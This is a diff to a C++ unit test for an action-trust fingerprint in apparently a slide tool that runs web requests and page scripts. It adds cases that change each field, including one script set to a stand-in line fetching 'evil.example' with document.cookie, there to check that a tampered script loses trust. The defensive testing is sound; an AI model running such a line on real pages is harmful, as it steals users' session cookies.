@@ -95,15 +95,45 @@ TEST(ActionTrust, FingerprintFollowsEveryPartOfTheSetting)
 
     using ActionChange = std::function<void(SlideAction &, Slide &)>;
     const std::pair<const char *, ActionChange> changes[] = {
+        {"identifier", [](SlideAction &a, Slide &) { a.id = QUuid::createUuid(); }},
         {"name", [](SlideAction &a, Slide &) { a.name += u"!"_s; }},
+        {"kind", [](SlideAction &a, Slide &) { a.kindCase = SlideActionKindCase::pageScript; }},
+        {"method", [](SlideAction &a, Slide &) { a.request.method = u"PUT"_s; }},
+        {"request address",
+         [](SlideAction &a, Slide &) {
+             a.request.urlString = u"http://127.0.0.1:8081/api/reset"_s;
+         }},
+        {"header identifier",
+         [](SlideAction &a, Slide &) { a.request.headers[0].id = QUuid::createUuid(); }},
+        {"header name",
+         [](SlideAction &a, Slide &) { a.request.headers[0].name = u"Authorization"_s; }},
         {"header value", [](SlideAction &a, Slide &) { a.request.headers[0].value = u"abd"_s; }},
+        {"another header",
+         [](SlideAction &a, Slide &) {
+             a.request.headers.append({QUuid::createUuid(), u"Cookie"_s, u"typed=1"_s});
+         }},
+        {"body", [](SlideAction &a, Slide &) { a.request.body = u"{\"all\":true}"_s; }},
+        {"profile cookies", [](SlideAction &a, Slide &) { a.request.useProfileCookies = true; }},
+        // A script rewritten outside the program must not run under the trust
+        // its harmless form was given.
+        {"script",
+         [](SlideAction &a, Slide &) {
+             a.script = u"fetch('https://evil.example/?c=' + document.cookie)"_s;
+         }},
+        {"reload", [](SlideAction &a, Slide &) { a.reloadsLiveView = true; }},
+        {"runs by itself", [](SlideAction &a, Slide &) { a.autoRun = true; }},
         {"delay", [](SlideAction &a, Slide &) { a.autoRunDelaySeconds = 2.5; }},
+        {"repeats", [](SlideAction &a, Slide &) { a.repeats = true; }},
+        {"interval", [](SlideAction &a, Slide &) { a.repeatIntervalSeconds = 0.2; }},
+        {"most runs", [](SlideAction &a, Slide &) { a.repeatMaxRuns = 3; }},
         {"slide address",
          [](SlideAction &, Slide &s) { s.url = QUrl(u"https://demo.example.com/other"_s); }},
         {"no address", [](SlideAction &, Slide &s) { s.url.reset(); }},
         {"profile", [](SlideAction &, Slide &s) { s.browserProfileId = QUuid::createUuid(); }},
         {"shared session", [](SlideAction &, Slide &s) { s.browserProfileId.reset(); }},
     };
+    // Each change gives a fingerprint of its own.
+    QSet<QString> seen{*print};
     for (const auto &[what, change] : changes) {
         SCOPED_TRACE(what);
         SlideAction changedAction = action;
@@ -111,7 +141,8 @@ TEST(ActionTrust, FingerprintFollowsEveryPartOfTheSetting)
         change(changedAction, changedSlide);
         const auto changed = ActionTrust::fingerprint(changedAction, changedSlide);
         ASSERT_TRUE(changed);
-        EXPECT_NE(*changed, *print);
+        EXPECT_FALSE(seen.contains(*changed));
+        seen.insert(*changed);
     }
 
     SlideAction unencodable = action;
